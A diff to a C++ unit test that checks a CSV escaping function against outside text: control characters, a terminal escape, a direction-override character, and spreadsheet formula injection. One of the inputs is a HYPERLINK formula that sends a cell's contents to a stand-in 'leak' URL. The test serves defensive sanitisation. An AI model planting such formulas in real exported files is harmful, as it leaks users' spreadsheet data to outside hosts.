@@ -243,7 +243,18 @@ TEST_F(Journal, CsvQuotesTextAndReadsBack) {
   EXPECT_NE(lines[2].find(",refused,"), std::string::npos);
   EXPECT_EQ(csv_field("plain"), "plain");
   EXPECT_EQ(csv_field("a,b"), "\"a,b\"");
-  EXPECT_EQ(csv_field("line\nbreak"), "\"line\nbreak\"");
+  // Text from outside: control and direction characters show as marks; formulas stay text.
+  const std::pair<std::string, std::string> outside[] = {
+      {"line\nbreak", "line\xEF\xBF\xBD" "break"},
+      {"\x1b[2Jx\xE2\x80\xAE" "evil", "\xEF\xBF\xBD[2Jx\xEF\xBF\xBD" "evil"},
+      {"=HYPERLINK(\"http://x/leak?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x/leak?\"\"&A1,\"\"click\"\")\""},
+      {"+1+2", "'+1+2"},
+      {"-3+4", "'-3+4"},
+      {"@SUM(1)", "'@SUM(1)"},
+      {"\t=1", "\xEF\xBF\xBD=1"},
+      {"-0.0100", "-0.0100"},  // a number stays a number
+  };
+  for (const auto& [text, field] : outside) EXPECT_EQ(csv_field(text), field) << text;
   std::ostringstream none;
   journal_->export_csv(none, 1000, 2000);
   const std::string heading_only = none.str();
